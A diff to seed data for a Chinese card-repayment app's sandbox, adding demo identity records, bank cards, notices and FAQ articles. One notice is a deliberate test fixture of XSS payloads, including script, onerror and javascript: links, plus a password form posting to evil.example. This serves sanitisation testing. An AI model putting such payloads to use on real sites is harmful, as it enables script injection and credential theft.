@@ -2,7 +2,10 @@
 // brings the store back to exactly this. Picture paths are relative (no leading "/")
 // and are drawn on demand by pictures.ts.
 import type { Category, Mark, NamedRecord, RegionProvince, SliderRecord } from '../src/common/types'
-import type { DemoUser, ShopGoods } from './db'
+import type { DemoUser, ShopGoods, StoredRealname, SwitchEntry } from './db'
+import type { AnnouncementWindow, NoticeRecord } from '../src/common/types'
+import type { NewsArticle } from './db'
+import type { Signature, StoredCard, StoredChannel } from './db'
 
 /** The SMS code the sandbox "sends" for every template. */
 export const SMS_CODE = '123456'
@@ -65,6 +68,9 @@ export const demoAccounts = users.map((u) => ({
   renzhengstatus: u.renzhengstatus,
 }))
 
+/** Saved accounts for quick switching: the shop user keeps the card user on their list. */
+export const switching: SwitchEntry[] = [{ id: 1, owner: 10001, uid: 10002, password: '123456' }]
+
 // ---------------------------------------------------------------- content lists
 
 const pic = (dir: string, name: string | number) => `static/sandbox/${dir}/${name}.png`
@@ -95,19 +101,19 @@ export const sliders: Record<string, SliderRecord[]> = {
     { id: 23, img: pic('icon', 'cards'), url: '/pages/bankcard/bankcard', title: '我的卡片' },
     { id: 24, img: pic('icon', 'realname'), url: '/pages/my/realName/realName', title: '实名认证' },
     { id: 25, img: pic('icon', 'income'), url: '/pages/profit/totalIncome', title: '我的收益' },
-    { id: 26, img: pic('icon', 'team'), url: '/pages/teamInfo/teamItem', title: '我的团队' },
     { id: 27, img: pic('icon', 'withdraw'), url: '/pages/Withdrawal/Withdrawal', title: '余额提现' },
-    { id: 28, img: pic('icon', 'college'), url: '/pages/college/list', title: '商学院' },
+    { id: 28, img: pic('icon', 'college'), url: '/pages/college/option', title: '扶持中心' },
+    { id: 26, img: pic('icon', 'notice'), url: '/pages/index/Notice/Notice', title: '通知公告' },
     { id: 29, img: pic('icon', 'points'), url: '#', title: '积分商城' },
   ],
   smart_middle_slider: [
     { id: 31, img: pic('banner', 'middle-1'), url: '/pages/index/Notice/Notice', title: '平台公告' },
-    { id: 32, img: pic('banner', 'middle-2'), url: '/pages/college/list', title: '新手学堂' },
+    { id: 32, img: pic('banner', 'middle-2'), url: '/pages/college/list?type=1&name=常见问题解答', title: '新手学堂' },
   ],
   smart_bottom_icon: [
     { id: 41, img: pic('promo', 'invite'), url: '/pages/invitation/invitation', title: '邀请好友' },
     { id: 42, img: pic('promo', 'agency'), url: '/pages/share/Agencyinterest/Agencyinterest', title: '代理权益' },
-    { id: 43, img: pic('promo', 'college'), url: '/pages/college/list', title: '商学院' },
+    { id: 43, img: pic('promo', 'college'), url: '/pages/college/option', title: '扶持中心' },
     { id: 44, img: pic('promo', 'service'), url: '/pages/share/kefu', title: '在线客服' },
   ],
   // user centre
@@ -130,7 +136,7 @@ export const sliders: Record<string, SliderRecord[]> = {
 
 export const records: Record<string, NamedRecord> = {
   about: {
-    name: 'about',
+    name: '关于我们',
     content:
       '<h3>关于 Velqora</h3>' +
       '<p>Velqora 是一款面向信用卡用户的账单管理与支付服务应用，提供智能还款计划、快捷收款、收益管理和精选商城等服务。</p>' +
@@ -138,7 +144,7 @@ export const records: Record<string, NamedRecord> = {
       '<p>客服热线：400-000-0000（每日 9:00-21:00）</p>',
   },
   agreement: {
-    name: 'agreement',
+    name: '用户服务协议',
     content:
       '<h3>用户服务协议</h3>' +
       '<p>欢迎使用 Velqora。在注册和使用本应用前，请您仔细阅读本协议的全部内容。</p>' +
@@ -259,4 +265,376 @@ export const regions: RegionProvince[] = [
       { name: '绵阳市', id: 510700, subs: areas('涪城区', '游仙区') },
     ],
   },
+]
+
+// ---------------------------------------------------------------- real-name verification
+
+/** The identity card a demo user photographs: what reading its two sides gives. */
+export interface DemoIdCard {
+  name: string
+  sex: string
+  nation: string
+  /** YYYYMMDD */
+  birth: string
+  address: string
+  number: string
+  authority: string
+  /** issue and expiry dates, YYYYMMDD */
+  begin: string
+  end: string
+}
+
+export const idCards: Record<number, DemoIdCard> = {
+  10001: {
+    name: '张晓明',
+    sex: '男',
+    nation: '汉',
+    birth: '19880316',
+    address: '北京市朝阳区建国路88号院3号楼1单元502号',
+    number: '110105198803164535',
+    authority: '北京市公安局朝阳分局',
+    begin: '20160412',
+    end: '20360412',
+  },
+  10002: {
+    name: '李秀英',
+    sex: '女',
+    nation: '汉',
+    birth: '19910722',
+    address: '上海市徐汇区漕溪北路201弄6号1203室',
+    number: '310104199107223824',
+    authority: '上海市公安局徐汇分局',
+    begin: '20190305',
+    end: '20390305',
+  },
+  10003: {
+    name: '王磊',
+    sex: '男',
+    nation: '汉',
+    birth: '19930508',
+    address: '四川省成都市武侯区人民南路四段27号',
+    number: '510107199305083013',
+    authority: '成都市公安局武侯区分局',
+    begin: '20180612',
+    end: '20380612',
+  },
+}
+
+/** Real-name records: both verified users have passed; 13800000003 has never applied. */
+export const realnames: { uid: number; record: StoredRealname }[] = [10001, 10002].map((uid) => {
+  const card = idCards[uid]!
+  return {
+    uid,
+    record: {
+      card_positive: pic('promo', `idcard-front-${uid}`),
+      card_reverse: pic('promo', `idcard-back-${uid}`),
+      card_begin_date: card.begin,
+      card_end_date: card.end,
+      real_name: card.name,
+      card_num: card.number,
+      card_city: card.authority,
+      status: 1,
+      reason: '',
+      face_img_auth: 1,
+      face_img: pic('head', `face-${uid}`),
+    },
+  }
+})
+
+// ---------------------------------------------------------------- notices, windows, support centre
+
+// The files route serves only picture paths that the store holds as a whole value, so a
+// picture inside rich text is always one that is also an article cover (or a window's).
+const newsCover = (id: number) => pic('promo', `news-${id}`)
+
+/** Platform notices, newest first. One carries hostile markup, which the app must render harmless. */
+export const notices: NoticeRecord[] = [
+  {
+    id: 5,
+    name: 'Velqora 1.0.7 版本上线',
+    create_at: '2024-03-08 10:00:00',
+    content:
+      '<h3>本次更新</h3>' +
+      '<p>Velqora 1.0.7 已上线，欢迎升级体验。</p>' +
+      '<ul><li>新增商城<strong>优惠专区</strong></li><li>优化还款计划的生成速度</li><li>修复部分机型通知显示问题</li></ul>' +
+      `<p><img src="${newsCover(101)}" alt="新版本"></p>` +
+      '<p><em>感谢您一直以来的支持！</em></p>',
+  },
+  {
+    id: 4,
+    name: '费率调整 & 提现说明？',
+    create_at: '2024-03-01 09:30:00',
+    content:
+      '<p>自 3 月 1 日起，快捷收款费率调整为 <strong>0.60%</strong> + 1 元/笔，提现手续费 2 元/笔。</p>' +
+      '<table><thead><tr><th>业务</th><th>费率</th><th>到账</th></tr></thead>' +
+      '<tbody><tr><td>快捷收款</td><td>0.60% + 1 元</td><td>实时</td></tr><tr><td>余额提现</td><td>2 元/笔</td><td>T+1</td></tr></tbody></table>' +
+      '<p>问：费率 = 多少？答：以通道页面显示为准 &amp; 实时更新。</p>' +
+      '<p>话题 #智能还款# 详见 <a href="https://help.example.com/fee?topic=rate&amp;from=app#top">帮助中心</a>。</p>',
+  },
+  {
+    id: 3,
+    name: '新用户专属权益领取说明',
+    create_at: '2024-02-20 18:00:00',
+    content:
+      '<p>完成实名认证的新用户可领取新人礼包。</p>' +
+      '<script>window.__pwned = true; alert("pwned")</script>' +
+      '<img src="x" onerror="window.__pwned = true; alert(\'pwned\')">' +
+      `<p><img src="${newsCover(102)}" alt="新人礼包" onload="window.__pwned = true"></p>` +
+      '<p><a href="javascript:window.__pwned = true; alert(\'pwned\')">点此立即领取</a></p>' +
+      '<iframe src="javascript:alert(\'pwned\')"></iframe>' +
+      '<form action="https://evil.example/steal"><input name="password" placeholder="请输入登录密码"><button>提交</button></form>' +
+      '<p onclick="window.__pwned = true">礼包将在 24 小时内发放到账户。</p>',
+  },
+  {
+    id: 2,
+    name: '关于春节期间提现到账时间的通知',
+    create_at: '2024-02-01 12:00:00',
+    content:
+      '<p>春节期间提现到账时间安排如下：</p>' +
+      '<table><tbody><tr><td>2月9日-2月17日</td><td>顺延至 2月18日 到账</td></tr><tr><td>2月18日起</td><td>恢复 T+1 到账</td></tr></tbody></table>' +
+      '<p>给您带来的不便，敬请谅解。</p>',
+  },
+  {
+    id: 1,
+    name: '部分银行还款通道夜间维护公告',
+    create_at: '2024-01-15 20:00:00',
+    content: '<p>每日 23:00-次日 01:00 部分银行通道维护，期间计划将<strong>自动顺延</strong>执行。</p>',
+  },
+]
+
+/** Personal notices by uid, newest first. */
+export const personalNotices: { uid: number; notices: NoticeRecord[] }[] = [
+  {
+    uid: 10001,
+    notices: [{ id: 1001, name: '订单已发货', create_at: '2024-03-05 15:20:00', content: '<p>您购买的商品已发货，请注意查收。</p>' }],
+  },
+  {
+    uid: 10002,
+    notices: [
+      {
+        id: 2003,
+        name: '收益到账通知',
+        create_at: '2024-03-06 08:00:00',
+        content: '<p>您的团队分润 <strong>128.50 元</strong> 已到账，可在“我的收益”查看。</p>',
+      },
+      {
+        id: 2002,
+        name: '信用卡账单提醒',
+        create_at: '2024-03-03 09:00:00',
+        content: '<p>您尾号 8866 的信用卡账单日为 3 月 10 日，还款日为 3 月 28 日。</p>',
+      },
+      { id: 2001, name: '实名认证已通过', create_at: '2024-02-28 11:11:00', content: '<p>恭喜您，实名认证已通过审核。</p>' },
+    ],
+  },
+  {
+    uid: 10003,
+    notices: [{ id: 3001, name: '请完成实名认证', create_at: '2024-03-07 10:00:00', content: '<p>完成实名认证后即可使用还款与收款功能。</p>' }],
+  },
+]
+
+/** The card home's announcement windows, in display order; the third has been withdrawn (`show` 0). */
+export const windows: AnnouncementWindow[] = [
+  {
+    id: 1,
+    name: '新春福利',
+    url: pic('promo', 'window-1'),
+    show: 1,
+    content: '<p>春节期间提现<strong>免手续费</strong>！</p><p>活动时间：2月1日-2月15日</p>',
+  },
+  {
+    id: 2,
+    name: '系统升级公告',
+    url: pic('promo', 'window-2'),
+    show: 1,
+    content: '<p>3 月 10 日 00:00-02:00 系统升级，期间暂停提现。</p>',
+  },
+  {
+    id: 3,
+    name: '旧版活动（已下线）',
+    url: pic('promo', 'window-3'),
+    show: 0,
+    content: '<p>本活动已结束。</p>',
+  },
+  {
+    id: 4,
+    name: '安全提醒',
+    url: pic('promo', 'window-4'),
+    show: 1,
+    content: '<p>Velqora 不会以任何理由索要您的短信验证码，请勿泄露。</p>',
+  },
+]
+
+const faq: [name: string, body: string][] = [
+  ['如何完成实名认证？', '<p>进入“我的”-“实名认证”，依次拍摄身份证正反面并完成人脸识别即可。</p>'],
+  ['绑定信用卡需要哪些信息？', '<p>需要卡号、有效期、安全码（CVN2）以及银行预留手机号。</p>'],
+  ['还款计划是怎样生成的？', '<p>系统根据账单金额、预留金额和还款天数，自动安排每日的消费与还款。</p>'],
+  ['预留金额是什么意思？', '<p>预留金额是计划执行期间卡内需保留的资金，计划结束后可全部使用。</p>'],
+  ['通道签约收不到验证码怎么办？', '<p>请确认银行预留手机号正确，并检查短信是否被拦截；60 秒后可重新获取。</p>'],
+  ['快捷收款多久到账？', '<p>快捷收款一般<strong>实时到账</strong>，高峰期可能延迟数分钟。</p>'],
+  ['提现手续费 & 到账时间说明', '<p>每笔提现收取 2 元手续费，工作日 T+1 到账 &amp; 节假日顺延。</p>'],
+  ['为什么计划执行失败？', '<ol><li>卡内余额不足</li><li>通道维护</li><li>银行风控拦截</li></ol>'],
+  ['如何取消正在执行的计划？', '<p>在信用卡页面点击“取消账单”，已执行的部分不受影响。</p>'],
+  [
+    '费率 0.6% 是怎么计算的？',
+    '<p>手续费 = 消费金额 × 0.6% + 1 元。例如：</p>' +
+      '<table><thead><tr><th>消费金额</th><th>手续费</th></tr></thead><tbody><tr><td>1000 元</td><td>7 元</td></tr><tr><td>5000 元</td><td>31 元</td></tr></tbody></table>',
+  ],
+  ['如何邀请好友并获得收益？', '<p>在“分享”页生成专属海报，好友扫码注册后即成为您的团队成员。</p>'],
+  ['账户安全：验证码 #切勿泄露#', '<p>任何索要验证码的行为都可能是诈骗，请务必提高警惕？</p>'],
+  ['如何联系在线客服？', '<p>进入“我的”-“联系客服”，工作时间 9:00-21:00。</p>'],
+]
+
+const videos: [name: string, steps: string[]][] = [
+  ['添加信用卡操作演示', ['进入“我的卡片”', '点击“添加信用卡”', '拍摄卡片并核对信息', '输入验证码完成绑定']],
+  ['制定还款计划操作演示', ['选择信用卡', '点击“立即还款”并选择通道', '填写还款金额与预留金额', '确认计划并执行']],
+  ['快捷收款操作演示', ['进入“快捷收款”', '选择信用卡与到账储蓄卡', '输入金额并确认']],
+  ['余额提现操作演示', ['进入“余额提现”', '选择提现卡', '输入金额并提交']],
+]
+
+/** Support-centre articles: 13 answers (two pages of 10) and 4 operation videos. */
+export const news: NewsArticle[] = [
+  ...faq.map(([name, body], i) => {
+    const id = 101 + i
+    return { id, type: 1, name, cover: newsCover(id), content: `<h3>${name.replace(/&/g, '&amp;')}</h3>${body}<p><img src="${newsCover(id)}" alt=""></p>` }
+  }),
+  ...videos.map(([name, steps], i) => {
+    const id = 201 + i
+    const list = steps.map((s) => `<li>${s}</li>`).join('')
+    return { id, type: 2, name, cover: newsCover(id), content: `<p><img src="${newsCover(id)}" alt="${name}"></p><p>操作步骤：</p><ol>${list}</ol>` }
+  }),
+]
+
+// ---------------------------------------------------------------- bank cards and channels
+
+/** A bank the sandbox knows, by the first six digits of its card numbers. */
+export interface DemoBank {
+  prefix: string
+  name: string
+  /** logo path; empty for banks without one */
+  logo: string
+  kind: 'debit' | 'credit'
+  /** digits of its card numbers */
+  length: number
+}
+
+export const banks: DemoBank[] = [
+  { prefix: '622202', name: '中国工商银行', logo: pic('icon', 'bank-icbc'), kind: 'debit', length: 19 },
+  { prefix: '621700', name: '中国建设银行', logo: pic('icon', 'bank-ccb'), kind: 'debit', length: 19 },
+  { prefix: '622848', name: '中国农业银行', logo: '', kind: 'debit', length: 19 },
+  { prefix: '518710', name: '招商银行', logo: pic('icon', 'bank-cmb'), kind: 'credit', length: 16 },
+  { prefix: '625958', name: '交通银行', logo: '', kind: 'credit', length: 16 },
+  { prefix: '436742', name: '中国建设银行', logo: pic('icon', 'bank-ccb'), kind: 'credit', length: 16 },
+]
+
+/**
+ * Bound cards. The shop user has a debit and a credit card; the card user has two credit
+ * cards (one bank with a logo, one without) and a withdrawal card, and no debit card yet: the
+ * settlement card is the one they add from a photo. 13800000003 has none.
+ */
+export const cards: StoredCard[] = [
+  {
+    id: 1,
+    code: 'bk7d21c04e',
+    type: 0,
+    uuid: 10001,
+    bank_name: '中国工商银行',
+    bank_num: '6222021001112223334',
+    bank_username: '张晓明',
+    bank_phone: '13800000001',
+    bank_logo: pic('icon', 'bank-icbc'),
+    bank_positive: pic('promo', 'bankcard-1'),
+    bank_address: '',
+  },
+  {
+    id: 2,
+    code: 'bk93f0a6b1',
+    type: 1,
+    uuid: 10001,
+    bank_name: '交通银行',
+    bank_num: '6259581000200030',
+    bank_username: '张晓明',
+    bank_phone: '13800000001',
+    bank_logo: '',
+    bank_positive: '',
+    bill_date: 8,
+    repayment_date: 26,
+    cvn2: '318',
+    valid_period: '0927',
+    is_run: 0,
+  },
+  {
+    id: 11,
+    code: 'bk5e8c17d9',
+    type: 1,
+    uuid: 10002,
+    bank_name: '招商银行',
+    bank_num: '5187101234561234',
+    bank_username: '李秀英',
+    bank_phone: '13800000002',
+    bank_logo: pic('icon', 'bank-cmb'),
+    bank_positive: pic('promo', 'bankcard-11'),
+    bill_date: 5,
+    repayment_date: 23,
+    cvn2: '456',
+    valid_period: '0628',
+    is_run: 0,
+  },
+  {
+    id: 12,
+    code: 'bk2b64f0a3',
+    type: 1,
+    uuid: 10002,
+    bank_name: '交通银行',
+    bank_num: '6259589876543210',
+    bank_username: '李秀英',
+    bank_phone: '13800000002',
+    bank_logo: '',
+    bank_positive: '',
+    bill_date: 12,
+    repayment_date: 30,
+    cvn2: '789',
+    valid_period: '1127',
+    is_run: 0,
+  },
+  {
+    id: 13,
+    code: 'bkc0d9e2f7',
+    type: 2,
+    uuid: 10002,
+    bank_name: '中国建设银行',
+    bank_num: '6217001234567890123',
+    bank_username: '李秀英',
+    bank_phone: '13800000002',
+    bank_logo: pic('icon', 'bank-ccb'),
+    bank_positive: pic('promo', 'bankcard-13'),
+    bank_address: '',
+  },
+]
+
+const SIGN_HELP =
+  '<p><strong>签约遇到问题？</strong></p>' +
+  '<ol><li>请确认预留手机号与银行登记的一致。</li>' +
+  '<li>验证码5分钟内有效，过期请重新获取。</li>' +
+  '<li>多次失败请联系客服 400-000-0000。</li></ol>'
+
+const norm = (single: number, day: number, month: number) => ({
+  single_transaction_norm: String(single),
+  single_day_norm: String(day),
+  single_month_norm: String(month),
+})
+
+/** Repayment-plan channels (kind 1) and quick-pay channels (kind 2); the night channel is under maintenance. */
+export const channels: StoredChannel[] = [
+  { id: 101, kind: 1, open: true, title: '智能还款通道', desc: '全国落地 自动匹配', sign_question: SIGN_HELP, single_pen_money: '1.00', rate: '0.68', bank_norm: norm(10000, 50000, 200000) },
+  { id: 102, kind: 1, open: true, title: '大额还款通道', desc: '单笔最高5万', sign_question: SIGN_HELP, single_pen_money: '2.00', rate: '0.75', bank_norm: norm(50000, 100000, 500000) },
+  { id: 103, kind: 1, open: false, title: '夜间还款通道', desc: '22:00至次日6:00', sign_question: SIGN_HELP, single_pen_money: '1.00', rate: '0.60', bank_norm: norm(5000, 20000, 100000) },
+  { id: 201, kind: 2, open: true, title: '银联快捷', desc: '实时到账', sign_question: SIGN_HELP, single_pen_money: '1.00', rate: '0.55', bank_norm: norm(20000, 50000, 300000), face_switch: 0, minimum_money: '100' },
+  { id: 202, kind: 2, open: true, title: '大额快捷', desc: '刷脸验证 大额优选', sign_question: SIGN_HELP, single_pen_money: '2.00', rate: '0.60', bank_norm: norm(50000, 100000, 500000), face_switch: 1, minimum_money: '500' },
+]
+
+/** The card user's 招商银行 card is signed to one channel of each kind; their 交通银行 card to none. */
+export const signatures: Signature[] = [
+  { bank_id: 11, channel_id: 101, type: 1 },
+  { bank_id: 11, channel_id: 201, type: 2 },
+  { bank_id: 2, channel_id: 101, type: 1 },
 ]
